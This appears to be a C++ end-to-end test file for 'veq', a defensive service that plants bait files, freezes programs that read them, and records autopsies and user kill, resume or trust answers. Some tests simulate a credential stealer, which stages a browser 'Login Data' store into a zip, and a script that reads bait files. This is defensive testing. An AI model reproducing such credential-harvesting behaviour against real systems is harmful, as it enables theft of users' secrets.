  for (const auto& st : au.Staged)
    if (st.Path == zip)
      for (const auto& e : st.Entries) zipped |= e.Name == "Login Data" && !e.What.empty();
  EXPECT_TRUE(zipped) << jsonx::Marshal(au.Staged, 2);
  // The network record hears of processes through the kernel's process connector, which answers
  // only in the machine's first network namespace: in the test's own it can't start, and the send
  // verdict says so rather than "nothing".
  EXPECT_EQ(au.Sent, "cannot-tell") << jsonx::Marshal(au.Sends, 2);
  EXPECT_TRUE(std::any_of(au.SentWhy.begin(), au.SentWhy.end(), [](const std::string& w) {
    return w.find("network record") != std::string::npos && w.find("wasn't running") != std::string::npos;
  })) << jsonx::Marshal(au.SentWhy, 2);

  // The evidence: the record less the chat clients' findings, the sample and the memory image.
  ASSERT_FALSE(au.Evidence.empty());
  const std::string evidence = Host(au.Evidence);
  EXPECT_TRUE(std::filesystem::exists(evidence + "/README.txt"));
  auto stored = platform::ReadFile(au.Evidence + "\\autopsy.json");
  ASSERT_TRUE(stored);
  alerts::Autopsy less = au;
  less.Clients.clear();
  auto storedJson = jsonx::Parse(*stored), wantJson = jsonx::Parse(jsonx::Marshal(less));
  ASSERT_TRUE(storedJson && wantJson) << *stored;
  EXPECT_EQ(*storedJson, *wantJson);
  EXPECT_TRUE(std::filesystem::exists(evidence + "/program/" + caught->ExeName() + ".sample"));
  EXPECT_TRUE(std::filesystem::exists(fmt::format("{}/memory/pid-{}.bin", evidence, stealer.pid())));
  EXPECT_TRUE(au.MemoryImage);

  // veq notify showed it in the person's session.
  const std::string title = "VEQ: what " + caught->ExeName() + " had already opened";
  EXPECT_TRUE(WaitFor([&] {
    std::ifstream in(desk + "/boxes.jsonl");
    for (std::string line; std::getline(in, line);)
      if (auto j = jsonx::Parse(line); j && j->value("title", "") == title) return true;
    return false;
  }, 60s)) << logText();
  // Looked into while frozen; ended now.
  EXPECT_TRUE(testing::ProcessStopped(stealer.pid()));
  ASSERT_TRUE(procinfo::KillTree(stealer.pid()));
  EXPECT_TRUE(WaitFor([&] { return !testing::ProcessRunning(stealer.pid()); }, 60s));
}

// The person is told and answers: the real `veq notify` runs as the person in their session, shows
// the toast and the Kill question on the desktop model, and the person's Yes asks for `veq kill`
// as administrator, which the test then runs itself.
TEST_F(ServiceE2E, ThePersonsYesEndsTheFrozenReader) {
  auto files = plant(false);
  ASSERT_FALSE(files.empty());
  // alex (session 1) presses Yes; the helper runs as alex and records there.
  const std::string desk = root() + "/desktop";
  std::filesystem::create_directories(desk + "/answers");
  std::ofstream(desk + "/answers/1") << "6\n";
  for (const auto& f : {desk, desk + "/answers", desk + "/answers/1"})
    std::filesystem::permissions(f, std::filesystem::perms::all);
  ChildProcess service;
  ASSERT_TRUE(startListening(service)) << logText();
  ChildProcess reader;
  ASSERT_TRUE(startPersonsReader(reader, Host(files[0])));
  ASSERT_TRUE(reader.WriteLine("read"));
  auto got = waitForAlert([&](const alerts::Alert& a) { return a.Process && a.Process->PID == reader.pid(); });
  ASSERT_TRUE(got) << logText();
  if (logged("SuspendTree is not built yet") || logged("ImagePath is not built yet"))
    GTEST_SKIP() << "the freeze waits for the service's host operations";
  ASSERT_TRUE(WaitFor([&] { return testing::ProcessStopped(reader.pid()); }, 60s)) << logText();

  auto records = [&](const std::string& file) {
    std::vector<jsonx::Json> out;
    std::ifstream in(desk + "/" + file);
    for (std::string line; std::getline(in, line);)
      if (auto j = jsonx::Parse(line)) out.push_back(*j);
    return out;
  };
  ASSERT_TRUE(WaitFor([&] { return !records("runas.jsonl").empty(); }, 60s)) << logText();
  auto toasts = records("started.jsonl");
  ASSERT_FALSE(toasts.empty());
  EXPECT_EQ(toasts[0]["session"], 1);
  EXPECT_EQ(toasts[0]["env"]["VEQ_TOAST_TITLE"], "VEQ: " + got->Title);
  auto boxes = records("boxes.jsonl");
  ASSERT_EQ(boxes.size(), 1u);
  EXPECT_EQ(boxes[0]["session"], 1);
  EXPECT_EQ(boxes[0]["title"], "VEQ: " + got->Title);
  const std::string text = boxes[0]["text"];
  EXPECT_NE(text.find(" was frozen while reading "), std::string::npos) << text;
  EXPECT_NE(text.find("Kill it?\nYes = Kill it (recommended)\n"), std::string::npos) << text;
  auto runas = records("runas.jsonl");
  ASSERT_EQ(runas.size(), 1u);
  EXPECT_EQ(runas[0]["args"], jsonx::Json::array({"kill", got->ID}));

  // Nothing starts as administrator in the model: the recorded request, run as root.
  std::vector<std::string> argv{VEQ_BINARY};
  for (const auto& a : runas[0]["args"]) argv.push_back(a.get<std::string>());
  ChildProcess answer;
  ASSERT_TRUE(answer.Start(argv));
  EXPECT_EQ(answer.Wait(120s), 0) << logText();
  EXPECT_TRUE(WaitFor([&] { return !testing::ProcessRunning(reader.pid()); }, 60s)) << logText();
}

// `veq <args> --json` run as the administrator: its one-line result.
jsonx::Json answer(std::vector<std::string> args, std::string* said = nullptr) {
  args.insert(args.begin(), VEQ_BINARY);
  args.push_back("--json");
  ChildProcess p;
  if (!p.Start(args)) return nullptr;
  std::string last, all;
  for (auto line = p.ReadLine(180s); line; line = p.ReadLine(180s)) {
    all += *line + "\n";
    if (!line->empty()) last = *line;
  }
  (void)p.Wait(60s);
  if (said) *said = all;
  auto j = jsonx::Parse(last);
  return j ? *j : jsonx::Json(nullptr);
}

// The person's answers each end their own alert's case and no other: three readers caught at
// once; kill ends only the first, resume and release let the others go on at once (their hold
// goes with their record), and what they go on reading of their bait raises no new alert.
TEST_F(ServiceE2E, EachAnswerEndsItsOwnAlertsCaseAndNoOther) {
  auto files = plant(false);
  ASSERT_GE(files.size(), 3u);
  ChildProcess service;
  ASSERT_TRUE(startListening(service)) << logText();
  std::vector<ChildProcess> readers(3);
  std::vector<std::string> ids;
  for (std::size_t i = 0; i < readers.size(); ++i) {
    ASSERT_TRUE(startPersonsReader(readers[i], Host(files[i]), static_cast<int>(i)));
    ASSERT_TRUE(readers[i].WriteLine("read"));
    ASSERT_TRUE(readers[i].ReadLine());
    auto got = waitForAlert([&](const alerts::Alert& a) { return a.Process && a.Process->PID == readers[i].pid(); });
    ASSERT_TRUE(got) << logText();
    ids.push_back(got->ID);
  }
  auto onRecord = [](const std::string& id) {
    auto st = config::LoadState();
    return st && std::any_of(st->Frozen.begin(), st->Frozen.end(),
                             [&](const config::FrozenProcess& f) { return f.AlertID == id; });
  };
  for (std::size_t i = 0; i < readers.size(); ++i) {
    ASSERT_TRUE(WaitFor([&] { return testing::ProcessStopped(readers[i].pid()) && onRecord(ids[i]); }, 60s))
        << logText();
  }

  // Kill: the first reader ends; the others stay frozen and on record.
  std::string said;
  auto killed = answer({"kill", ids[0]}, &said);
  ASSERT_EQ(killed.value("ok", false), true) << said << logText();
  EXPECT_TRUE(readers[0].Wait(60s).has_value()) << logText();
  for (std::size_t i : {1u, 2u}) {
    EXPECT_TRUE(testing::ProcessRunning(readers[i].pid())) << "kill ended another alert's reader";
    EXPECT_TRUE(testing::ProcessStopped(readers[i].pid()));
    EXPECT_TRUE(onRecord(ids[i]));
  }

  // Resume and release: the reader runs again at once and reads its bait on, unalerted.
  const std::pair<std::size_t, std::string> answers[] = {{1, "resume"}, {2, "release"}};
  for (const auto& [i, word] : answers) {
    SCOPED_TRACE(word);
    auto done = answer({word, ids[i]}, &said);
    ASSERT_EQ(done.value("ok", false), true) << said << logText();
    EXPECT_FALSE(onRecord(ids[i]));
    ASSERT_TRUE(readers[i].WriteLine("read"));
    auto line = readers[i].ReadLine();
    ASSERT_TRUE(line && line->starts_with("read ") && numbers(*line).at(2) > 0)
        << line.value_or("(still frozen)") << logText();
    EXPECT_TRUE(WaitFor([&] {
      return logged(fmt::format("(pid {}) went on with {} after you let it go (alert {})", readers[i].pid(), files[i],
                                ids[i]));
    }, 60s)) << logText();
    ASSERT_TRUE(readers[i].WriteLine("eof"));
    EXPECT_EQ(readers[i].Wait(30s), 0);
    auto stored = alerts::Load(ids[i]);
    ASSERT_TRUE(stored);
    EXPECT_EQ(stored->Status, "resolved");
  }
  auto list = alerts::List(20);
  ASSERT_TRUE(list);
  EXPECT_EQ(list->size(), 3u) << "an answered reader raised a new alert\n" << logText();
}

// Trust: the frozen reader goes on, and the program's next run reads the bait unalerted, matched
// by the rule the answer saved.
TEST_F(ServiceE2E, ATrustedProgramsNextRunReadsUnalerted) {
  auto files = plant(false);
  ASSERT_FALSE(files.empty());
  ChildProcess service;
  ASSERT_TRUE(startListening(service)) << logText();
  ChildProcess first;
  ASSERT_TRUE(startPersonsReader(first, Host(files[0])));
  ASSERT_TRUE(first.WriteLine("read"));
  ASSERT_TRUE(first.ReadLine());
  auto got = waitForAlert([&](const alerts::Alert& a) { return a.Process && a.Process->PID == first.pid(); });
  ASSERT_TRUE(got) << logText();
  ASSERT_TRUE(WaitFor([&] {
    auto st = config::LoadState();
    return testing::ProcessStopped(first.pid()) && st &&
           std::any_of(st->Frozen.begin(), st->Frozen.end(),
                       [&](const config::FrozenProcess& f) { return f.AlertID == got->ID; });
  }, 60s)) << logText();

  auto reloads = [&] {
    const std::string t = logText();
    std::size_t n = 0;
    for (auto at = t.find("configuration reloaded"); at != std::string::npos; at = t.find("configuration reloaded", at + 1))
      ++n;
    return n;
  };
  const std::size_t before = reloads();
  std::string said;
  auto trusted = answer({"trust", got->ID}, &said);
  ASSERT_EQ(trusted.value("ok", false), true) << said << logText();
  // A program that can't be fingerprinted in time is let go once, not trusted (said in the output).
  auto marked = alerts::Load(got->ID);
  ASSERT_TRUE(marked && marked->Note == "you trusted this program") << said;
  ASSERT_TRUE(first.WriteLine("eof"));
  EXPECT_EQ(first.Wait(30s), 0) << "the trusted reader stayed frozen";
  // The service takes the new rule in, as the control to reload would have told it to.
  ASSERT_TRUE(WaitFor([&] { return reloads() > before; }, 30s)) << logText();

  ChildProcess next;
  ASSERT_TRUE(startPersonsReader(next, Host(files[0])));
  ASSERT_TRUE(next.WriteLine("read"));
  auto line = next.ReadLine();
  ASSERT_TRUE(line && line->starts_with("read ")) << line.value_or("(nothing)");
  EXPECT_TRUE(WaitFor([&] { return logged("ignored read of " + files[0] + " by " + got->Process->Image); }, 60s))
      << logText();
  ASSERT_TRUE(next.WriteLine("eof"));
  EXPECT_EQ(next.Wait(30s), 0) << "the trusted program's next run was frozen";
  auto list = alerts::List(20);
  ASSERT_TRUE(list);
  EXPECT_EQ(list->size(), 1u) << "the trusted program's next run raised an alert\n" << logText();
}

TEST_F(ServiceE2E, TenServicesAtOnceEachFreezeTheirReaderWithThreeGroupsAtMost) {
  struct One {
    std::string root = testing::MakeTempMachineRoot();
    std::string bait;
    std::size_t baits = 0;
    ChildProcess service, reader;
    ~One() {
      reader.KillGroup();
      service.KillGroup();
      testing::RemoveTree(root);
    }
  };
  std::vector<std::unique_ptr<One>> all;
  for (int i = 0; i < 10; ++i) {
    auto one = std::make_unique<One>();
    auto files = plant(true, one->root);
    ASSERT_FALSE(files.empty());
    one->bait = platform::HostPath(files[0]).value_or("");
    one->baits = files.size();
    all.push_back(std::move(one));
  }
  for (auto& one : all) {
    setenv("VEQ_MACHINE_ROOT", one->root.c_str(), 1);  // the service's own root, from its start
    ASSERT_TRUE(one->service.Start({VEQ_BINARY, "service", "run", "--console"}));
  }
  setenv("VEQ_MACHINE_ROOT", root().c_str(), 1);
  platform::ResetMachineCache();
  for (auto& one : all) {
    bool listening = false;
    std::string said;
    for (auto line = one->service.ReadLine(120s); line; line = one->service.ReadLine(120s)) {
      said += *line + "\n";
      if (line->find("watching Security log for bait access") != std::string::npos) {
        listening = true;
        break;
      }
    }
    ASSERT_TRUE(listening) << said;
  }
  int n = 0;
  for (auto& one : all) {
    ASSERT_GT(one->baits, 3u);
    ASSERT_TRUE(WaitFor([&] { return testing::FanotifyGroupsOf(one->service.pid()) == 3; }, 60s))
        << testing::FanotifyGroupsOf(one->service.pid()) << " groups for " << one->baits << " bait files";
    ASSERT_TRUE(startPersonsReader(one->reader, one->bait, ++n));
  }
  for (auto& one : all) ASSERT_TRUE(one->reader.WriteLine("read"));
  for (auto& one : all) {
    EXPECT_TRUE(WaitFor([&] { return testing::ProcessStopped(one->reader.pid()); }, 60s)) << one->root;
    EXPECT_LE(testing::FanotifyGroupsOf(one->service.pid()), 3);
  }
}

// ---- the same road under the service manager: an orderly stop, a restart and a kill ----

// The service installed in the manager's model, run from a folder of its own so that the `veq.exe`
// beside it, the popup helper it starts in the person's session, is a stand-in that records what
// it was given on its standard input.
class ManagedService {
 public:
  ManagedService() {
    std::error_code ec;
    std::filesystem::create_hard_link(VEQ_BINARY, box.host() + "/veq-service", ec);
    if (ec) std::filesystem::copy_file(VEQ_BINARY, box.host() + "/veq-service", ec);
    EXPECT_FALSE(ec) << ec.message();
    (void)box.Program("veq.exe", "cat > " + box.host() + "/shown-$(id -u)-$$");
    auto scm = platform::OpenSCManager(platform::kScManagerAllAccess);
    EXPECT_TRUE(scm);
    if (!scm) return;
    platform::ServiceConfig cfg;
    cfg.binaryPathName = "\"" + platform::WinPathOf(box.host() + "/veq-service") + "\" service run";
    auto created = platform::CreateService(*scm, service::kServiceName, cfg, platform::kServiceAllAccess);
    EXPECT_THAT(created, IsOk());
    if (created) svc = std::move(*created);
  }
  ~ManagedService() {
    if (auto p = pid()) ::kill(static_cast<pid_t>(p), SIGKILL);  // a test that failed may leave it running
  }
  std::uint32_t state() {
    auto st = platform::QueryServiceStatus(*svc);
    return st ? st->currentState : 0;
  }
  std::uint32_t pid() {
    if (!svc) return 0;
    auto st = platform::QueryServiceStatus(*svc);
    return st && st->currentState != platform::kServiceStopped ? st->processId : 0;
  }
  testing::OpenFolder box;
  std::optional<platform::ScHandle> svc;
};

TEST_F(ServiceE2E, HeldAcrossAnOrderlyStopAndGoneWithAKilledService) {
  auto files = plant(false);
  ASSERT_FALSE(files.empty());
  ManagedService m;
  ASSERT_TRUE(m.svc);
  std::size_t runs = 0;  // the log holds every run's lines: each waits for its own start line
  auto startAndListen = [&] {
    ++runs;
    EXPECT_TRUE(platform::StartService(*m.svc));
    return WaitFor(
        [&] {
          std::string t = logText();
          std::size_t n = 0;
          for (auto at = t.find("watching Security log for bait access"); at != std::string::npos;
               at = t.find("watching Security log for bait access", at + 1))
            ++n;
          return n == runs && m.state() == platform::kServiceRunning;
        },
        60s);
  };
  ASSERT_TRUE(startAndListen()) << logText();

  ChildProcess reader;
  ASSERT_TRUE(startPersonsReader(reader, Host(files[0])));
  ASSERT_TRUE(reader.WriteLine("read"));
  ASSERT_TRUE(reader.ReadLine());
  auto got = waitForAlert([&](const alerts::Alert& a) { return a.Process && a.Process->PID == reader.pid(); });
  ASSERT_TRUE(got) << logText();
  ASSERT_TRUE(WaitFor([&] { return testing::ProcessStopped(reader.pid()); })) << logText();
  auto frozen = [&](const config::State& st) {
    return std::any_of(st.Frozen.begin(), st.Frozen.end(),
                       [&](const config::FrozenProcess& f) { return f.PID == reader.pid(); });
  };
  ASSERT_TRUE(WaitFor([&] {
    auto st = config::LoadState();
    return st && frozen(*st);
  })) << logText();

  // The popup helper ran as the person with the stored alert on its standard input (the autopsy's
  // notice, which may come soon after, is another run of it).
  std::string shown, shownName;
  ASSERT_TRUE(WaitFor([&] {
    for (const auto& name : m.box.Files("shown-")) {
      auto j = jsonx::Parse(m.box.Read(name));
      if (j && j->is_object() && !j->value("autopsy", false)) {
        shown = m.box.Read(name);
        shownName = name;
        return true;
      }
    }
    return false;
  })) << logText();
  EXPECT_TRUE(shownName.starts_with(fmt::format("shown-{}-", kPersonUid))) << shownName;
  auto envelope = jsonx::Parse(shown);
  ASSERT_TRUE(envelope->contains("alert") && (*envelope)["alert"].is_object()) << shown;
  const auto& alert = (*envelope)["alert"];
  ASSERT_TRUE(alert.contains("process") && alert["process"].is_object()) << shown;
  EXPECT_EQ(alert.value("id", ""), got->ID) << shown;
  EXPECT_EQ(alert.value("tier", ""), "critical") << shown;
  EXPECT_EQ(alert["process"].value("pid", 0u), reader.pid()) << shown;
  EXPECT_FALSE(envelope->value("toastOnly", false)) << shown;

  // An orderly stop lets go of its holds without resuming or ending the frozen reader.
  const std::uint32_t first = m.pid();
  ASSERT_NE(first, 0u);
  ASSERT_TRUE(platform::ControlService(*m.svc, platform::kServiceControlStop));
  ASSERT_TRUE(WaitFor([&] { return m.state() == platform::kServiceStopped && !testing::ProcessRunning(first); }, 30s))
      << logText();
  EXPECT_TRUE(testing::ProcessStopped(reader.pid())) << "the stop ended or resumed the reader";

  // The restart holds it again: killing that service ends the reader with it.
  ASSERT_TRUE(startAndListen()) << logText();
  const std::uint32_t second = m.pid();
  ASSERT_NE(second, 0u);
  ASSERT_TRUE(testing::ProcessStopped(reader.pid())) << "the stop ended or resumed the reader";
  ASSERT_EQ(::kill(static_cast<pid_t>(second), SIGKILL), 0);
  EXPECT_TRUE(reader.Wait(30s).has_value()) << "the reader outlived the service that held it";
  ASSERT_TRUE(WaitFor([&] { return m.state() == platform::kServiceStopped; }, 30s));

  // The next start finds its records whole: the entry of the ended reader stays for the person,
  // nothing is left pending and nothing was set aside as damaged.
  ASSERT_TRUE(startAndListen()) << logText();
  auto st = config::LoadState();
  ASSERT_THAT(st, IsOk());
  EXPECT_TRUE(frozen(*st));
  EXPECT_TRUE(st->Pending.empty());
  auto list = alerts::List(10);
  ASSERT_TRUE(list);
  EXPECT_TRUE(std::any_of(list->begin(), list->end(), [&](const alerts::Alert& a) { return a.ID == got->ID; }));
  EXPECT_FALSE(logged("was damaged")) << logText();
  EXPECT_FALSE(logged(fmt::format("hold pid {}:", reader.pid()))) << logText();
  ASSERT_TRUE(platform::ControlService(*m.svc, platform::kServiceControlStop));
  EXPECT_TRUE(WaitFor([&] { return m.state() == platform::kServiceStopped; }, 30s)) << logText();
}

// The service's own line is never stopped at a bait's open: this test, which started the service,
// opens a guarded bait and is decided like any opener, but never held inside its open.
TEST_F(ServiceE2E, TheServicesOwnLineIsNeverHeldInItsOpen) {
  auto files = plant(true);
  ASSERT_FALSE(files.empty());
  ChildProcess service;
  ASSERT_TRUE(startListening(service)) << logText();
  ASSERT_TRUE(WaitFor([&] { return testing::FanotifyGroupsOf(service.pid()) == 3; }, 60s)) << logText();
  const std::uint32_t self = platform::CurrentProcessId();
  // Lines of the instant road that name this process.
  auto instantLines = [&](std::string_view part) {
    std::vector<std::string> out;
    std::istringstream in(logText());
    const std::string name = fmt::format("pid {}", self);
    for (std::string line; std::getline(in, line);) {
      auto at = line.find(name);
      bool whole = at != std::string::npos &&
                   (at + name.size() == line.size() || !std::isdigit(static_cast<unsigned char>(line[at + name.size()])));
      if (whole && line.find("instant") != std::string::npos && line.find(part) != std::string::npos)
        out.push_back(line);
    }
    return out;
  };
  // Opened until the road has seen an open of it (the guard may still be arming at first).
  ASSERT_TRUE(WaitFor([&] {
    std::ifstream(Host(files[0])).get();
    return !instantLines("").empty();
  }, 60s)) << logText();
  EXPECT_TRUE(instantLines("instant timing of").empty()) << "held inside its open:\n" << logText();
}

// A service killed early in a catch, 10 to 40 ms after the bait's open (the reader stopped, its
// decision under way, nothing on record yet), leaves no reader stopped for good: once a service
// runs again each reader runs, or it is on record as frozen.
TEST_F(ServiceE2E, AServiceKilledEarlyInACatchLosesNoReader) {
  auto files = plant(true);
  ASSERT_FALSE(files.empty());
  for (int ms : {10, 25, 40}) {
    SCOPED_TRACE(fmt::format("killed {} ms after the open", ms));
    ChildProcess first, reader;
    ASSERT_TRUE(startListening(first)) << logText();
    ASSERT_TRUE(WaitFor([&] { return testing::FanotifyGroupsOf(first.pid()) == 3; }, 60s)) << logText();
    ASSERT_TRUE(startPersonsReader(reader, Host(files[0])));
    ASSERT_TRUE(reader.WriteLine("read"));
    std::this_thread::sleep_for(std::chrono::milliseconds(ms));  // the moment of the kill is what is tested
    ASSERT_EQ(::kill(static_cast<pid_t>(first.pid()), SIGKILL), 0);
    ASSERT_TRUE(first.Wait(30s).has_value());
    const std::int64_t created = procinfo::CreateTime(reader.pid()).value_or(0);

    ChildProcess second;
    ASSERT_TRUE(startListening(second)) << logText();
    auto onRecord = [&] {
      auto st = config::LoadState();
      return st && std::any_of(st->Frozen.begin(), st->Frozen.end(), [&](const config::FrozenProcess& f) {
               return f.PID == reader.pid() && f.CreateTime == created;
             });
    };
    EXPECT_TRUE(WaitFor([&] { return !testing::ProcessStopped(reader.pid()) || onRecord(); }, 30s)) << logText();
    second.KillGroup();
    reader.KillGroup();
  }
}

// The day's catches reach the activity log: two of the person's programs each read a bait, one
// after the other, and after an orderly stop activity.json holds both touches as alerts.
TEST_F(ServiceE2E, TheDaysCatchesAreInTheActivityLogAfterAnOrderlyStop) {
  auto files = plant(false);
  ASSERT_GE(files.size(), 2u);
  ManagedService m;
  ASSERT_TRUE(m.svc);
  ASSERT_TRUE(platform::StartService(*m.svc));
  ASSERT_TRUE(WaitFor([&] { return logged("watching Security log for bait access") && m.state() == platform::kServiceRunning; },
                      60s))
      << logText();
  ChildProcess first, second;
  std::set<std::string> ids;
  for (auto [reader, copy] : {std::pair{&first, 0}, std::pair{&second, 1}}) {
    ASSERT_TRUE(startPersonsReader(*reader, Host(files[static_cast<std::size_t>(copy)]), copy));
    ASSERT_TRUE(reader->WriteLine("read"));
    ASSERT_TRUE(reader->ReadLine());
    auto got = waitForAlert([&](const alerts::Alert& a) { return a.Process && a.Process->PID == reader->pid(); });
    ASSERT_TRUE(got) << logText();
    ids.insert(got->ID);
  }
  EXPECT_EQ(ids.size(), 2u) << "two programs, two alerts";
  const std::uint32_t pid = m.pid();
  ASSERT_TRUE(platform::ControlService(*m.svc, platform::kServiceControlStop));
  ASSERT_TRUE(WaitFor([&] { return m.state() == platform::kServiceStopped && !testing::ProcessRunning(pid); }, 30s))
      << logText();

  auto log = activity::Load(activity::File());
  ASSERT_THAT(log, IsOk());
  std::int64_t alerts = 0, quiet = 0;  // summed: the two reads may fall either side of midnight
  for (const auto& d : log->Days) {
    alerts += d.Alerts;
    quiet += d.Quiet;
  }
  EXPECT_EQ(alerts, 2) << logText();
  EXPECT_EQ(quiet, 0);
}

}  // namespace
}  // namespace veq

namespace veq {
namespace {

// The cgroup a process runs in, from the host.
std::string cgroupOf(std::uint32_t pid) {
  std::ifstream in(fmt::format("/proc/{}/cgroup", pid));
  std::string text((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
  return text;
}

// A catch reaches only the person who took the bait: another account's programs (the machine's
// cat, python3 and sh, and even the person's own copy of the reader run under that account) run
// on, and the machine's keep their network; the person's other running copy of the reader is
// frozen with it; no program of the machine is blocked; and the person's kill ends only what the
// alert froze.
TEST_F(ServiceE2E, ACatchReachesOnlyThePersonsOwnReader) {
  constexpr std::uint32_t kOtherUid = 1001;
  auto files = plant(true, "", [&] { AddPerson("bob", kOtherUid); });
  ASSERT_GE(files.size(), 2u);
  // The person's own copy of cat, in their Downloads folder, and a script of theirs.
  const std::string cat = Host("C:\\Users\\alex\\Downloads\\cat");
  std::filesystem::copy_file("/usr/bin/cat", cat);
  ASSERT_TRUE(testing::HostChown(cat, kPersonUid));
  ASSERT_TRUE(testing::HostChmod(cat, 0755));
  const std::string script = Host("C:\\Users\\alex\\Downloads\\grab.py");
  std::ofstream(script) << "import sys\nopen(sys.argv[1], 'rb').read()\nprint('read', flush=True)\nsys.stdin.read()\n";

  // The other account's programs, started before the catch: the machine's cat and python3, a
  // shell loop starting cats, and the person's copy of cat run as that account.
  ChildProcess bobCat, bobPython, bobLoop, bobCopy, alexCopy;
  ASSERT_TRUE(bobCat.Start(testing::AsAccount(kOtherUid, {"/usr/bin/cat"})));
  ASSERT_TRUE(
      bobPython.Start(testing::AsAccount(kOtherUid, {"/usr/bin/python3", "-c", "import sys\nsys.stdin.read()"})));
  ASSERT_TRUE(bobLoop.Start(
      testing::AsAccount(kOtherUid, {"/bin/sh", "-c", "while :; do /usr/bin/cat /dev/null; sleep 0.1; done"})));
  ASSERT_TRUE(bobCopy.Start(testing::AsAccount(kOtherUid, {cat})));
  // The person's own other run of the same copy: part of it.
  ASSERT_TRUE(alexCopy.Start(testing::AsAccount(kPersonUid, {cat})));
  const std::vector<std::uint32_t> others{bobCat.pid(), bobPython.pid(), bobLoop.pid(), bobCopy.pid()};

  ChildProcess service;
  ASSERT_TRUE(startListening(service)) << logText();
  ChildProcess reader, scripted;
  ASSERT_TRUE(reader.Start(testing::AsAccount(kPersonUid, {cat, Host(files[0])})));
  auto caught = waitForAlert([&](const alerts::Alert& a) { return a.Process && a.Process->PID == reader.pid(); });
  ASSERT_TRUE(caught) << logText();
  ASSERT_TRUE(scripted.Start(testing::AsAccount(kPersonUid, {"/usr/bin/python3", script, Host(files[1])})));
  auto read = waitForAlert([&](const alerts::Alert& a) { return a.Process && a.Process->PID == scripted.pid(); });
  ASSERT_TRUE(read) << logText();

  EXPECT_TRUE(WaitFor([&] { return testing::ProcessStopped(reader.pid()); }, 60s)) << logText();
  EXPECT_TRUE(WaitFor([&] { return testing::ProcessStopped(alexCopy.pid()); }, 60s))
      << "the person's other run of the reader's program runs on\n" << logText();
  auto st = config::LoadState();
  ASSERT_TRUE(st);
  for (const auto& f : st->Frozen)
    EXPECT_EQ(std::count(others.begin(), others.end(), f.PID), 0) << "another account's pid " << f.PID << " frozen";
  for (const auto& b : st->Blocked)
    EXPECT_FALSE(str::HasPrefixFold(b.Path, "Z:\\usr\\")) << b.Path << " blocked for every account";
  for (const auto* a : {&*caught, &*read}) {
    for (const auto& act : a->Actions) {
      if (act.Action == config::ActBlockProgram && act.OK) {
        EXPECT_EQ(act.Detail.find("\\usr\\"), std::string::npos) << act.Detail;
      }
    }
  }
  for (auto pid : others) {
    EXPECT_TRUE(testing::ProcessRunning(pid) && !testing::ProcessStopped(pid)) << "pid " << pid;
    // A block is the program file's, whoever runs it: the other account's run of the person's
    // own copy shares it. None of the machine's programs is held or cut off.
    if (pid == bobCopy.pid()) continue;
    const std::string group = cgroupOf(pid);
    EXPECT_EQ(group.find("veq-"), std::string::npos) << "pid " << pid << " caught in " << group;
  }

  // The person's kill ends what the alert froze, and nothing of the other account.
  ChildProcess kill;
  ASSERT_TRUE(kill.Start({VEQ_BINARY, "kill", caught->ID}));
  EXPECT_EQ(kill.Wait(120s), 0) << logText();
  EXPECT_TRUE(WaitFor([&] { return !testing::ProcessRunning(reader.pid()); }, 60s)) << logText();
  for (auto pid : others) EXPECT_TRUE(testing::ProcessRunning(pid) && !testing::ProcessStopped(pid)) << "pid " << pid;
  // The shell loop still starts its cats: nothing it runs is held or cut off.
  const std::string before = cgroupOf(bobLoop.pid());
  EXPECT_EQ(before.find("veq-"), std::string::npos) << before;
}

// A block belongs to the service that made it: a service killed -9 leaves no process of the
// blocked program in its cgroup (cut off), nor the cgroup itself.
TEST_F(ServiceE2E, AKilledServicesBlocksAreLetGo) {
  constexpr std::uint32_t kOtherUid = 1001;
  auto files = plant(true, "", [&] { AddPerson("bob", kOtherUid); });
  ASSERT_FALSE(files.empty());
  const std::string cat = Host("C:\\Users\\alex\\Downloads\\cat");
  std::filesystem::copy_file("/usr/bin/cat", cat);
  ASSERT_TRUE(testing::HostChown(cat, kPersonUid));
  ASSERT_TRUE(testing::HostChmod(cat, 0755));
  // Another account's run of the person's copy: the block takes it, the freeze does not.
  ChildProcess bobCopy;
  ASSERT_TRUE(bobCopy.Start(testing::AsAccount(kOtherUid, {cat})));

  ChildProcess service;
  ASSERT_TRUE(startListening(service)) << logText();
  ChildProcess reader;
  ASSERT_TRUE(reader.Start(testing::AsAccount(kPersonUid, {cat, Host(files[0])})));
  auto blocked = waitForAlert([&](const alerts::Alert& a) {
    return a.Process && a.Process->PID == reader.pid() &&
           std::any_of(a.Actions.begin(), a.Actions.end(), [](const alerts::ActionResult& r) {
             return r.Action == config::ActBlockProgram && r.OK;
           });
  });
  ASSERT_TRUE(blocked) << logText();
  ASSERT_TRUE(WaitFor([&] { return cgroupOf(bobCopy.pid()).find("/veq-wfp/") != std::string::npos; }))
      << cgroupOf(bobCopy.pid());
  std::string folder = cgroupOf(bobCopy.pid());
  folder = folder.substr(folder.find("/veq-wfp/"));
  folder = platform::linux_impl::Cgroup2Mount() + std::string(str::TrimSpace(folder));
  ASSERT_TRUE(std::filesystem::exists(folder)) << folder;

  ASSERT_EQ(::kill(static_cast<pid_t>(service.pid()), SIGKILL), 0);
  EXPECT_TRUE(WaitFor([&] { return cgroupOf(bobCopy.pid()).find("veq-") == std::string::npos; }, 10s))
      << "still cut off: " << cgroupOf(bobCopy.pid());
  EXPECT_TRUE(WaitFor([&] { return !std::filesystem::exists(folder); }, 10s)) << folder;
  EXPECT_TRUE(testing::ProcessRunning(bobCopy.pid()));
}

}  // namespace
}  // namespace veq
